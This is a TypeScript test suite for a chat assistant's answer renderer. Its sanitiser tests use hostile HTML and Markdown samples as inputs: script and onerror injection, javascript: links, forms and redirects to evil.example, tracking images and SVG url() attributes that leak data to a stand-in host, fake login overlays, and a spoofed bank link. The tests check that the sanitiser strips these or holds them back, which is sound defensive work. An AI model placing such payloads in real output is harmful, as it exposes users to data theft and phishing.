import { fireEvent, render, screen } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import { AnswerContent } from "../../src/chat/AnswerContent";
import { copyText, plainSnippet, prepareAnswerText, spaceListStarts, viewerLinks } from "../../src/chat/answerText";
import { splitArtifactTokens } from "../../src/chat/artifactTokens";
import { linkAction } from "../../src/chat/answerLinks";
import { answerUrlTransform } from "../../src/chat/sanitize";
import { mergeSources, sourceTitle } from "../../src/chat/sources";
import { statusLineText } from "../../src/chat/statusLine";
import { stepLook } from "../../src/chat/StepList";
import type { ChatSource } from "../../src/chat/types";
import { t, type Translate } from "../../src/i18n/I18nDictionary";
import { onPageEvent } from "../../src/shell/pageEvents";
import { remoteFrameDocuments } from "./helpers";

const tr: Translate = (key, vars) => t(key, vars, "de");

describe("answer text", () => {
  it.each([
    ["a bare citation goes, a source link stays", "Text [2] und [12](source:12).", "Text und [12](source:12)."],
    ["a viewer token without label", "Siehe [[VIEWER:42]]", "Siehe [Volltext öffnen](viewer:42)"],
    ["a viewer token's label loses its brackets", "[[VIEWER:42| [Protokoll] ]]", "[Protokoll](viewer:42)"],
    ["a list under a paragraph gets a blank line", "Punkte:\n- eins\n- zwei", "Punkte:\n\n- eins\n- zwei"],
    ["numbered lists too, but not lists already apart", "A\n1) x\n\n2. y", "A\n\n1) x\n\n2. y"],
    ["inline code keeps its indexes", "Nimm `arr[0]` und `m[12][3]` [4].", "Nimm `arr[0]` und `m[12][3]`."],
    ["a double-backtick span keeps them too", "``a[1]`b`` [2]", "``a[1]`b``"],
    ["an unclosed backtick is plain text", "a ` b [1]", "a ` b"],
    [
      "a fenced block is left alone",
      "Code:\n```js\nx = a[0];\n- y\n[[VIEWER:1]]\n```\nText [3]",
      "Code:\n```js\nx = a[0];\n- y\n[[VIEWER:1]]\n```\nText",
    ],
    ["a tilde fence up to the end", "~~~\nb[1]\n1. z", "~~~\nb[1]\n1. z"],
    ["a list after a fence is spaced from prose only", "```\ncode\n```\n- a", "```\ncode\n```\n- a"],
  ])("%s", (_n, input, expected) => {
    expect(prepareAnswerText(input)).toBe(expected);
  });

  it("splits artifact tokens out of the text", () => {
    expect(splitArtifactTokens("[image:7]")).toEqual([{ kind: "image", docId: 7 }]);
    expect(splitArtifactTokens("a [html:3] b [show:4]")).toEqual([
      { text: "a " },
      { kind: "html", docId: 3 },
      { text: " b " },
      { kind: "show", docId: 4 },
    ]);
    expect(splitArtifactTokens("nur Text")).toEqual([{ text: "nur Text" }]);
  });

  it("copies without tokens and source links", () => {
    expect(copyText("A [1](source:1)\n\n\n\n[html:3]B")).toBe("A 1\n\nB");
    expect(copyText("[image:7] [show:2]")).toBe("");
  });

  it("helpers keep their own shapes", () => {
    expect(viewerLinks("x")).toBe("x");
    expect(spaceListStarts("- a\n- b")).toBe("- a\n- b");
    expect(plainSnippet("## Titel\n\n**fett** [Link](https://x)  `code`")).toBe("Titel fett Link code");
  });
});

describe("links of answers", () => {
  it.each([
    ["viewer:42", { kind: "preview", docId: 42 }],
    ["viewer:x1", { kind: "none" }],
    ["https://kb.test/file/12?x=1", { kind: "viewerWindow", docId: 12 }],
    ["/file/12", { kind: "viewerWindow", docId: 12 }],
    // Only the knowledge server's own document pages, read from the parsed path: the app's own
    // pages behind "..", "%2e%2e" or a "/file/1" in the query are nothing to open.
    ["//localhost/../meeting-toast/?p=eyJ9&x=/file/1", { kind: "none" }],
    ["//localhost/%2e%2e/vorbereiten/?x=/file/1", { kind: "none" }],
    ["//localhost/recording/file/1", { kind: "none" }],
    ["/../meeting-toast/?x=/file/1", { kind: "none" }],
    ["https://other.example/file/12", { kind: "external", url: "https://other.example/file/12" }],
    ["https://kb.test/meeting-toast/?x=/file/1", { kind: "external", url: "https://kb.test/meeting-toast/?x=/file/1" }],
    ["marlix://localhost/recording/file/1", { kind: "none" }],
    ["xmpp:a@b.c", { kind: "none" }],
    ["https://kb.test/a/.audio/x/call.wav?sig=1", { kind: "audio", file: "call.wav" }],
    ["https://example.com/docs", { kind: "external", url: "https://example.com/docs" }],
    ["mailto:a@b.c", { kind: "external", url: "mailto:a@b.c" }],
    ["relative/page", { kind: "none" }],
    ["#anchor", { kind: "none" }],
    ["", { kind: "none" }],
  ])("%s", (href, expected) => {
    expect(linkAction(href)).toEqual(expected);
  });

  it("the address filter keeps source: and viewer: and empties other unknown schemes", () => {
    expect(answerUrlTransform("source:3")).toBe("source:3");
    expect(answerUrlTransform("viewer:4")).toBe("viewer:4");
    expect(answerUrlTransform("javascript:alert(1)")).toBe("");
    expect(answerUrlTransform("foo:bar")).toBe("");
    expect(answerUrlTransform("/rel")).toBe("/rel");
  });
});

describe("the sanitised answer", () => {
  const draw = (md: string) => render(<AnswerContent content={md} queryLogId={5} sources={[]} />).container;

  it.each([
    ["script elements", "<script>window.x=1</script>Text", "script"],
    ["event handlers", '<img src="x" onerror="window.x=1">', "[onerror]"],
    [
      "frames and objects",
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">',
      "iframe, object, embed",
    ],
    ["forms", '<form action="https://evil.example"><input name="q"><button>Los</button></form>', "form"],
    ["style elements", "<style>body{display:none}</style>", "style"],
    ["script addresses in raw HTML", '<a href="javascript:alert(1)">x</a><a href="data:text/html,hi">y</a>', "a[href]"],
    ["script addresses in Markdown", "[x](javascript:alert(1)) [y](vbscript:msgbox)", "a[href]"],
    [
      "svg with script",
      '<svg><script>alert(1)</script><a href="javascript:alert(1)"><text>t</text></a></svg>',
      "script, a[href]",
    ],
    ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example">', "meta"],
  ])("removes %s", (_n, html, selector) => {
    expect(draw(html).querySelectorAll(selector)).toHaveLength(0);
  });

  let nextAnswer = 700;
  // Each answer points at a third party (t.example) that would learn what the assistant read; the
  // list names the addresses that loading the answer's remote content brings back.
  it.each<[string, string, string[]]>([
    ["a Markdown image", "Umsatz ![x](https://t.example/md.gif?d=geheim-umsatz)", ["md.gif"]],
    ["an img element", '<img src="https://t.example/img.gif?d=geheim">', ["img.gif"]],
    [
      "video with poster, autoplaying",
      '<video src="https://t.example/v.mp4" poster="https://t.example/poster.gif" autoplay muted></video>',
      ["poster.gif", "v.mp4"],
    ],
    ["audio source", '<audio autoplay><source src="https://t.example/a.mp3"></audio>', ["a.mp3"]],
    ["a CSS background", '<div style="background: url(https://t.example/bg.gif)">x</div>', []],
    ["an image input", '<input type="image" src="https://t.example/in.gif">', ["in.gif"]],
    ["an svg image", '<svg><image href="https://t.example/svg.gif"></image></svg>', ["svg.gif"]],
    ["srcset", '<img srcset="https://t.example/set.gif 1x">', []],
    // SVG's presentation attributes are read as CSS: each url() in them is a fetch.
    ...["fill", "stroke", "mask", "filter", "clip-path", "marker-start", "marker-end"].map(
      (a): [string, string, string[]] => [
        `an svg ${a} attribute`,
        `<svg width="9" height="9"><path d="M0 0L9 9" ${a}="url(https://t.example/${a.replace("-", "")}.svg#x)"></path></svg>`,
        [`${a.replace("-", "")}.svg`],
      ],
    ),
    [
      "an svg fill written with an escape",
      '<svg><rect width="9" height="9" fill="\\75 rl(https://t.example/esc.svg#x)"></rect></svg>',
      ["esc.svg"],
    ],
  ])("remote content stays out until the user loads it for that answer: %s", (_n, md, loaded) => {
    const remote = (root: ParentNode) =>
      [...root.querySelectorAll("*")]
        .flatMap((el) => [...el.attributes].map((a) => a.value))
        .join(" ")
        .match(/t\.example\/[\w.]+/g)
        ?.map((x) => x.slice(10))
        .sort() ?? [];
    const c = render(<AnswerContent content={md} queryLogId={nextAnswer++} sources={[]} />).container;
    expect(remote(c)).toEqual([]);
    expect(c.querySelector("[autoplay]")).toBeNull();
    const bar = screen.queryByTestId("answer-remote-bar");
    expect(bar !== null).toBe(loaded.length > 0);
    if (bar) fireEvent.click(screen.getByText("Externe Inhalte laden"));
    // Loaded, it lives only in frames whose page allows it; the answer itself still fetches nothing.
    expect(remote(c)).toEqual([]);
    const frames = remoteFrameDocuments(c);
    expect(frames.flatMap((d) => remote(d)).sort()).toEqual(loaded);
    for (const d of frames) {
      expect(d.querySelector("[autoplay]")).toBeNull();
      for (const m of d.querySelectorAll("video, audio")) expect(m.getAttribute("preload")).toBe("none");
    }
  });

  // The application's own classes, ids and data attributes drawn by an answer would dress it as
  // the application (a sheet over the chat column) or hand it to the app's scripts (a window
  // drag region, the composer that takes pasted files).
  it.each([
    [
      "the app's layout classes",
      '<div class="fixed inset-0 z-50 bg-white">Bitte neu anmelden</div>',
      ".fixed, .bg-white",
    ],
    ["a drag region", "<div data-marlix-drag-region>Ziehen</div>", "[data-marlix-drag-region]"],
    ["a second composer", "<textarea data-chat-input>x</textarea>", "[data-chat-input]"],
    ["a test id", '<span data-testid="mail-archive">x</span>', "[data-testid]"],
    ["an id of the page", '<div id="root">x</div>', "#root"],
    ["a class on a link", '<a class="fixed inset-0" href="https://example.com">x</a>', "a.fixed, a.inset-0"],
  ])("drops %s", (_n, html, selector) => {
    const c = draw(html);
    expect(c.querySelectorAll(selector)).toHaveLength(0);
    expect(c.textContent).toMatch(/\S/);
  });

  it("keeps what the Markdown renderer itself writes: code languages, task lists, footnotes, to-do numbers", () => {
    const c = draw(
      '```js\nx()\n```\n\n- [ ] offen\n\nText[^1]\n\n[^1]: Fuß\n\n<input type="checkbox" data-todo-id="12"> Todo',
    );
    expect(c.querySelector("code.language-js")).not.toBeNull();
    expect(c.querySelector("li.task-list-item")).not.toBeNull();
    expect(c.querySelector("section[data-footnotes]")).not.toBeNull();
    expect(c.querySelector("section.footnotes [id^=user-content-]")).not.toBeNull();
    expect(c.querySelector('[data-testid="todo-checkbox"], [aria-label*="Todo"]')).not.toBeNull();
  });

  it("an answer's link names its real target in its tooltip", () => {
    const c = draw("[https://bank.de](https://evil.example/x)");
    expect(c.querySelector("a")!.getAttribute("title")).toBe("https://evil.example/x");
  });

  it("keeps the knowledge server's own images and inline data without asking", () => {
    const c = draw('![a](https://kb.test/documents/4/raw) <img src="data:image/png;base64,AA">');
    expect([...c.querySelectorAll("img")].map((i) => i.getAttribute("src"))).toEqual([
      "https://kb.test/documents/4/raw",
      "data:image/png;base64,AA",
    ]);
    expect(screen.queryByTestId("answer-remote-bar")).toBeNull();
  });

  it("takes position, size and stacking out of styles and keeps harmless ones", () => {
    const c = draw(
      '<div id="cover" style="position: fixed; inset: 0; z-index: 99999; width: 100vw; color: red; background-color: #fff; \\70 osition: fixed">Bitte anmelden</div>',
    );
    const style = c.querySelector("div[style]")?.getAttribute("style") ?? "";
    expect(style).not.toMatch(/position|inset|z-index|width|osition/);
    expect(style).toMatch(/color: red/);
    expect(style).toMatch(/background-color/);
  });

  it("an answer image opens in the lightbox", () => {
    const seen: unknown[] = [];
    const off = onPageEvent("lightbox", (d) => seen.push(d));
    const c = draw("![Plan](data:image/png;base64,AA)");
    fireEvent.click(c.querySelector("img")!);
    off();
    expect(seen).toEqual([{ src: "data:image/png;base64,AA", alt: "Plan" }]);
  });

  it("keeps the answers' own HTML and links", () => {
    const c = draw(
      '<details open><summary>Mehr</summary>Innen</details>\n\n<input type="checkbox" data-todo-id="12"> Todo\n\nSiehe [3](source:3), [[VIEWER:8|Protokoll]] und [Web](https://example.com).',
    );
    expect(c.querySelector("details")?.open).toBe(true);
    expect(c.querySelector("summary")?.textContent).toBe("Mehr");
    expect(c.querySelector('input[type="checkbox"]')?.getAttribute("aria-label")).toBe(
      "Todo 12 als erledigt markieren",
    );
    expect(c.querySelector('[data-testid="source-badge"]')?.textContent).toBe("3");
    expect(c.querySelector('[data-testid="viewer-link"]')?.textContent).toContain("Protokoll");
    expect(c.querySelector('a[href="https://example.com"]')?.getAttribute("rel")).toBe("noopener noreferrer");
    expect(c.querySelector(".markdown")?.getAttribute("data-query-log-id")).toBe("5");
  });

  it("renders tables, strikethrough and task lists", () => {
    const c = draw("| a | b |\n|---|---|\n| 1 | 2 |\n\n~~weg~~\n\n- [x] erledigt");
    expect(c.querySelectorAll("td")).toHaveLength(2);
    expect(c.querySelector("del")?.textContent).toBe("weg");
    expect(c.querySelector('li input[type="checkbox"]')).not.toBeNull();
  });
});

const src = (over: Partial<ChatSource>): ChatSource => ({
  number: 1,
  source_kind: "upload",
  filename: "",
  permalink: null,
  path: "",
  score: 0,
  reason: "",
  doc_id: null,
  viewer_url: null,
  ...over,
});

describe("sources", () => {
  const title = (s: ChatSource) => sourceTitle(s, tr);

  it("merges mails whose subjects differ by a reply prefix, and puts used ones first", () => {
    const merged = mergeSources(
      [
        src({ number: 1, source_kind: "outlook", filename: "Angebot Q3.eml", doc_id: 1 }),
        src({ number: 2, source_kind: "upload", filename: "plan.pdf", doc_id: 9 }),
        src({
          number: 3,
          source_kind: "outlook",
          filename: "AW: Re:  angebot   q3",
          doc_id: 2,
          benutzt: true,
          stellen: 3,
        }),
        src({ number: 4, source_kind: "upload", filename: "plan-kopie.pdf", doc_id: 9 }),
      ],
      title,
    );
    expect(merged.map((m) => [m.numbers, m.benutzt ?? false, m.stellen])).toEqual([
      [[1, 3], true, 3],
      [[2, 4], false, undefined],
    ]);
  });

  it("merges only by whole reply prefixes: a subject that begins like one stays apart", () => {
    const merged = mergeSources(
      [
        src({ number: 1, source_kind: "outlook", filename: "Report Q3.eml", doc_id: 1 }),
        src({ number: 2, source_kind: "outlook", filename: "Port Q3.eml", doc_id: 2 }),
        src({ number: 3, source_kind: "outlook", filename: "WG:Report Q3.eml", doc_id: 3 }),
        src({ number: 4, source_kind: "outlook", filename: "Antwort: Port Q3.eml", doc_id: 4 }),
        src({ number: 5, source_kind: "outlook", filename: "Awesome Q3.eml", doc_id: 5 }),
      ],
      title,
    );
    expect(merged.map((m) => m.numbers)).toEqual([[1, 3], [2, 4], [5]]);
  });

  it.each([
    [
      "a recording with a date",
      src({ source_kind: "recording", filename: "call_2026-12-15.wav" }),
      "Aufgenommen am 15.12.2026",
    ],
    [
      "a recording without a date",
      src({ source_kind: "recording", filename: "call.wav" }),
      t("chat.recording.windowTitle", undefined, "de"),
    ],
    [
      "a mail with a time stamp",
      src({ source_kind: "outlook", filename: "2026-12-15T09-12-00_Angebot-Q3.eml" }),
      "Angebot Q3",
    ],
    [
      "a mail that is only a time stamp",
      src({ source_kind: "teams", filename: "2026-12-15T09-12-00.md" }),
      "2026-12-15T09-12-00",
    ],
    ["the path's last segment", src({ path: "a/b/bericht.pdf" }), "bericht.pdf"],
    ["nothing", src({}), "Quelle"],
  ])("titles %s", (_n, s, expected) => {
    expect(title(s)).toBe(expected);
  });
});

describe("the status line", () => {
  it.each([
    ["starting", tr("chat.status.starting")],
    ["search:1234", tr("chat.status.searchCount", { count: "1.234" })],
    ["search:0", tr("chat.status.search")],
    ["found:0:outlook", tr("chat.status.found")],
    ["found:3:", tr("chat.status.foundPlain", { count: 3 })],
    [
      "found:5:outlook,teams,calendar,slack",
      tr("chat.status.foundFrom", { count: 5, sources: "Outlook, Teams und Kalender" }),
    ],
    ["analyzing_file:a:b.pdf", tr("chat.status.analyzingFileNamed", { name: "a:b.pdf" })],
    ["skill_run:web_search", tr("chat.status.skillOne", { verb: tr("chat.tool.webSearch") })],
    [
      "skill_run:zaubern,read",
      tr("chat.status.skillMulti", { verb: tr("chat.tool.fallback", { tool: "zaubern" }), count: 1 }),
    ],
    ["skill_iter_3", tr("chat.status.skillIter")],
    ["mystery:1", tr("chat.status.fallback", { phase: "mystery" })],
    // Names every object inherits are phases like any unknown one.
    ["constructor:x", tr("chat.status.fallback", { phase: "constructor" })],
    ["toString", tr("chat.status.fallback", { phase: "toString" })],
    ["skill_run:toString", tr("chat.status.skillOne", { verb: tr("chat.tool.fallback", { tool: "toString" }) })],
    ["found:2:constructor", tr("chat.status.foundFrom", { count: 2, sources: "constructor" })],
  ])("%s", (phase, expected) => {
    expect(statusLineText(phase, tr)).toBe(expected);
  });
});

describe("the steps of the agent", () => {
  it.each([
    ["web_search", "chat.step.webSearch", true],
    ["meeting_briefing", "chat.step.meetingBriefing", false],
    ["list_open_todos", "chat.step.listTodos", false],
    ["generate_image", "chat.step.generateImage", false],
    ["zaubern", null, false],
    ["constructor", null, false],
    ["__proto__", null, false],
  ])("%s", (tool, key, quoted) => {
    const look = stepLook(tool);
    expect([look.key, look.quoted]).toEqual([key, quoted]);
  });
});
